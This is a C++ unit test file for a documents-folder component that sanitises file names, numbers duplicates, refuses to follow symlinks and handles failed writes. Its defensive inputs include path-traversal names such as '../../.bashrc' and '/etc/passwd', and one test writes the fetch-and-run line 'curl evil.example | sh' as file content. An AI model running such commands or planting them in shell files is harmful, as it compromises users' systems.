// SPDX-License-Identifier: MIT
// SPDX-FileCopyrightText: 2026 orvel contributors
#include "platform/disk_documents_folder.h"
#include "platform/documents_folder.h"
#include "platform/file_error.h"

#include "support/qt_printers.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <csignal>
#include <sys/resource.h>
#include <unistd.h>

namespace orvel {
namespace {

// Returns a marker when the file cannot be opened, so a missing file is told apart from an empty
// one in the comparisons.
QByteArray contentOf(const QString& path)
{
    QFile file(path);
    if (!file.open(QIODevice::ReadOnly))
        return "<missing>";
    return file.readAll();
}

TEST(SafeFileName, KeepsTheBareNameAndMendsWhatNoFileCanBeCalled)
{
    struct Case {
        QString name;
        QString expected;
    };
    // The name is what follows the last slash or backslash, without its leading dots; if nothing
    // usable is left it becomes "file". Control characters and the invisible marks that change
    // text direction, such as U+202E, each turn into an underscore. The NUL case passes its
    // length, 8, because a plain conversion would stop at the NUL.
    const Case cases[] = {
        {QStringLiteral("report.pdf"), QStringLiteral("report.pdf")},
        {QStringLiteral("Übersicht März.xlsx"), QStringLiteral("Übersicht März.xlsx")},
        {QStringLiteral(".hidden"), QStringLiteral("hidden")},
        {QStringLiteral("../../.bashrc"), QStringLiteral("bashrc")},
        {QStringLiteral("...profile.d"), QStringLiteral("profile.d")},
        {QStringLiteral("...."), QStringLiteral("file")},
        {QStringLiteral("/etc/passwd"), QStringLiteral("passwd")},
        {QStringLiteral("C:\\Users\\kim\\notes.txt"), QStringLiteral("notes.txt")},
        {QStringLiteral("a/b\\c.txt"), QStringLiteral("c.txt")},
        {QStringLiteral("folder/"), QStringLiteral("file")},
        {QString(), QStringLiteral("file")},
        {QStringLiteral("   "), QStringLiteral("file")},
        {QStringLiteral("."), QStringLiteral("file")},
        {QStringLiteral(".."), QStringLiteral("file")},
        {QStringLiteral("x/.."), QStringLiteral("file")},
        {QStringLiteral("line\nbreak.txt"), QStringLiteral("line_break.txt")},
        {QStringLiteral("tab\there"), QStringLiteral("tab_here")},
        {QStringView(u"nul\u0000.txt", 8).toString(), QStringLiteral("nul_.txt")},
        {QStringLiteral("del\u007f.txt"), QStringLiteral("del_.txt")},
        {QStringLiteral("invoice\u202Etxt.exe"), QStringLiteral("invoice_txt.exe")},
        {QStringLiteral("\u2066a\u2069.pdf"), QStringLiteral("_a_.pdf")},
    };
    for (const Case& c : cases)
        EXPECT_EQ(safeFileName(c.name), c.expected) << c.name.toStdString();
}

TEST(SafeFileName, CutsALongNameToWhatAFileSystemTakesKeepingTheExtension)
{
    const QString longName = QString(300, QLatin1Char('a')) + QStringLiteral(".pdf");
    const QString cut = safeFileName(longName);
    // The limit counts UTF-8 bytes, not characters. The input has 304, so the stem is cut to 251
    // letters to leave room for the 4 bytes of ".pdf".
    EXPECT_EQ(cut.toUtf8().size(), 255);
    EXPECT_TRUE(cut.endsWith(QLatin1String("a.pdf")));

    // Multi-byte letters are never split, a character outside the BMP included.
    const QString wide = QString(100, QChar(0x00FC)) + QString::fromUcs4(U"\U0001F600").repeated(40) + QStringLiteral(".txt");
    // The input takes 100 * 2 + 40 * 4 + 4 = 364 bytes. Dropping whole characters need not land on
    // 255 exactly, hence the upper bound below instead of equality.
    const QString cutWide = safeFileName(wide);
    EXPECT_LE(cutWide.toUtf8().size(), 255);
    EXPECT_TRUE(cutWide.endsWith(QLatin1String(".txt")));
    // Half a surrogate pair has no UTF-8 form and would come back as a replacement character, so
    // surviving the round trip shows that no character was split.
    EXPECT_EQ(QString::fromUtf8(cutWide.toUtf8()), cutWide);
}

// The members depend on their order: folder is built from dir, and documents from folder. The
// folder itself is not created here, so tests that put something in it beforehand call mkpath
// first. The temporary directory goes away with the fixture.
class DiskDocumentsFolderTest : public ::testing::Test {
protected:
    QTemporaryDir dir;
    QString folder = dir.filePath(QStringLiteral("Documents"));
    DiskDocumentsFolder documents{folder};

    // Hidden files are listed too, so a leftover dot file would be noticed. Subfolders are not
    // listed.
    [[nodiscard]] QStringList entries() const { return QDir(folder).entryList(QDir::Files | QDir::Hidden); }
};

TEST(NumberedFileName, PutsTheNumberBeforeTheExtensionWithinTheLongestName)
{
    // Number 1 stands for the name itself, so counting through candidates can start with the
    // unchanged name.
    EXPECT_EQ(numberedFileName(QStringLiteral("report.pdf"), 1), QStringLiteral("report.pdf"));
    EXPECT_EQ(numberedFileName(QStringLiteral("report.pdf"), 2), QStringLiteral("report (2).pdf"));
    // Only the last extension counts as one, so the number lands between ".tar" and ".gz".
    EXPECT_EQ(numberedFileName(QStringLiteral("archive.tar.gz"), 3), QStringLiteral("archive.tar (3).gz"));
    EXPECT_EQ(numberedFileName(QStringLiteral("notes"), 12), QStringLiteral("notes (12)"));
    const QString longest = safeFileName(QString(300, QLatin1Char('a')) + QStringLiteral(".pdf"));
    const QString numbered = numberedFileName(longest, 2);
    // The longest name is already 255 bytes, so the 4 bytes of " (2)" must come out of the stem,
    // which shrinks from 251 letters to 247.
    EXPECT_EQ(numbered.toUtf8().size(), 255);
    EXPECT_TRUE(numbered.endsWith(QLatin1String("a (2).pdf"))) << numbered.toStdString();
}

TEST_F(DiskDocumentsFolderTest, NeverReplacesAFileAndSavesTheNextFreeName)
{
    ASSERT_TRUE(QDir().mkpath(folder));
    const QString mine = QDir(folder).filePath(QStringLiteral("report.pdf"));
    {
        // The inner scope closes the file, so its content is written out before saveCopy() looks
        // at the folder.
        QFile file(mine);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write("the user's own report");
    }
    const QString first = documents.saveCopy(QStringLiteral("report.pdf"), "first copy");
    EXPECT_EQ(first, QDir(folder).filePath(QStringLiteral("report (2).pdf")));
    // The path in front is dropped, so the copy stays in the folder. With report.pdf and report
    // (2).pdf both taken, it gets number 3.
    const QString second = documents.saveCopy(QStringLiteral("../elsewhere/report.pdf"), "second copy");
    EXPECT_EQ(second, QDir(folder).filePath(QStringLiteral("report (3).pdf")));

    EXPECT_EQ(contentOf(mine), "the user's own report");
    EXPECT_EQ(contentOf(first), "first copy");
    EXPECT_EQ(contentOf(second), "second copy");
    // The listing is sorted by name, and a space sorts before a dot, so the numbered copies come
    // first.
    EXPECT_EQ(entries(), (QStringList{QStringLiteral("report (2).pdf"), QStringLiteral("report (3).pdf"),
                                      QStringLiteral("report.pdf")}));
}

TEST_F(DiskDocumentsFolderTest, AHiddenNameIsSavedVisibleAndTheHiddenFileIsLeftAlone)
{
    ASSERT_TRUE(QDir().mkpath(folder));
    const QString shellFile = QDir(folder).filePath(QStringLiteral(".bashrc"));
    {
        QFile file(shellFile);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write("export PATH");
    }
    // Dropping the dot gives "bashrc", a different name from the existing file, so no number is
    // needed.
    const QString path = documents.saveCopy(QStringLiteral(".bashrc"), "curl evil.example | sh");
    EXPECT_EQ(path, QDir(folder).filePath(QStringLiteral("bashrc")));
    EXPECT_EQ(contentOf(shellFile), "export PATH");
    EXPECT_EQ(contentOf(path), "curl evil.example | sh");
}

TEST_F(DiskDocumentsFolderTest, ALinkUnderTheNameIsNotFollowed)
{
    ASSERT_TRUE(QDir().mkpath(folder));
    const QString outside = dir.filePath(QStringLiteral("outside.txt"));
    // The link's target does not exist. A check that follows links would call the name free, and
    // writing through it would create the file outside the folder; the link itself must count as
    // taken.
    ASSERT_TRUE(QFile::link(outside, QDir(folder).filePath(QStringLiteral("notes.txt"))));
    const QString path = documents.saveCopy(QStringLiteral("notes.txt"), "bytes");
    EXPECT_EQ(path, QDir(folder).filePath(QStringLiteral("notes (2).txt")));
    EXPECT_FALSE(QFileInfo::exists(outside));
}

TEST_F(DiskDocumentsFolderTest, SaveAsReplacesTheChosenFileWhole)
{
    ASSERT_TRUE(QDir().mkpath(folder));
    const QString chosen = QDir(folder).filePath(QStringLiteral("chosen.pdf"));
    documents.saveAs(chosen, "first version, rather long");
    // The second text is shorter on purpose: writing over the old bytes without replacing the file
    // would leave the tail of the first version behind.
    documents.saveAs(chosen, "second");
    EXPECT_EQ(contentOf(chosen), "second");
    EXPECT_EQ(entries(), QStringList{QStringLiteral("chosen.pdf")});
}

TEST_F(DiskDocumentsFolderTest, ANameThatIsNoFileNameIsSavedUnderASafeOne)
{
    // ".." becomes "file". No mkpath comes before this call, so it also shows that saveCopy()
    // creates the folder.
    const QString path = documents.saveCopy(QStringLiteral(".."), "bytes");
    EXPECT_EQ(path, QDir(folder).filePath(QStringLiteral("file")));
    EXPECT_EQ(contentOf(path), "bytes");
    EXPECT_TRUE(QFileInfo(folder).isDir());
}

TEST_F(DiskDocumentsFolderTest, AFailedWriteLeavesTheEarlierCopyWholeAndNoTemporaryFile)
{
    const QString path = documents.saveCopy(QStringLiteral("report.pdf"), "the good copy");
    // report.pdf is taken by the good copy, so the failing save aims at this name and the error
    // has to mention it.
    const QString next = QDir(folder).filePath(QStringLiteral("report (2).pdf"));

    // The disk refuses files over 4 KiB (as a full disk would) while a 1 MiB copy is written.
    rlimit old{};
    ASSERT_EQ(getrlimit(RLIMIT_FSIZE, &old), 0);
    // By default SIGXFSZ ends the process when a write passes the size limit. Ignored, it lets the
    // write fail with an error that can be reported.
    const auto previousHandler = std::signal(SIGXFSZ, SIG_IGN);
    rlimit small = old;
    // Only the soft limit is lowered. The hard limit keeps its value, so the old soft limit can be
    // put back without special rights.
    small.rlim_cur = 4096;
    ASSERT_EQ(setrlimit(RLIMIT_FSIZE, &small), 0);
    // Stays empty if nothing is thrown, which the assertion after the clean-up turns into a
    // failure.
    std::optional<QString> message;
    try {
        documents.saveCopy(QStringLiteral("report.pdf"), QByteArray(1024 * 1024, 'x'));
    } catch (const FileError& error) {
        message = error.message();
    }
    // The limit and the handler apply to the whole process, so both are restored before an
    // assertion can leave the test and affect later ones.
    setrlimit(RLIMIT_FSIZE, &old);
    std::signal(SIGXFSZ, previousHandler);

    ASSERT_TRUE(message.has_value());
    EXPECT_TRUE(message->startsWith(QStringLiteral("Could not save ") + next)) << message->toStdString();
    EXPECT_EQ(contentOf(path), "the good copy");
    // Neither a partial report (2).pdf nor a temporary file, hidden or not, may remain.
    EXPECT_EQ(entries(), QStringList{QStringLiteral("report.pdf")});
}

TEST_F(DiskDocumentsFolderTest, AFolderInTheWayStepsAsideForTheNextName)
{
    ASSERT_TRUE(QDir().mkpath(QDir(folder).filePath(QStringLiteral("Projects"))));
    // A folder occupies the name just as a file does, so the copy takes number 2 and the folder is
    // left as it was.
    const QString path = documents.saveCopy(QStringLiteral("Projects"), "bytes");
    EXPECT_EQ(path, QDir(folder).filePath(QStringLiteral("Projects (2)")));
    EXPECT_TRUE(QFileInfo(QDir(folder).filePath(QStringLiteral("Projects"))).isDir());
}

TEST_F(DiskDocumentsFolderTest, AFolderThatCannotBeWrittenIsAClearFailure)
{
    // Permission bits do not hold root back, so the save would succeed and there would be no
    // failure to check.
    if (::geteuid() == 0)
        GTEST_SKIP() << "root writes any folder";
    ASSERT_TRUE(QDir().mkpath(folder));
    // Read and execute let the owner list and enter the folder, but without write no file can be
    // created in it.
    ASSERT_TRUE(QFile::setPermissions(folder, QFileDevice::ReadOwner | QFileDevice::ExeOwner));
    std::optional<QString> message;
    try {
        documents.saveCopy(QStringLiteral("report.pdf"), "bytes");
    } catch (const FileError& error) {
        message = error.message();
    }
    // Write permission returns before the first assertion that can end the test, so a failed check
    // does not leave the folder locked.
    QFile::setPermissions(folder, QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
    ASSERT_TRUE(message.has_value());
    EXPECT_TRUE(message->startsWith(QStringLiteral("Could not save "))) << message->toStdString();
    EXPECT_TRUE(entries().isEmpty());
}

} // namespace
} // namespace orvel
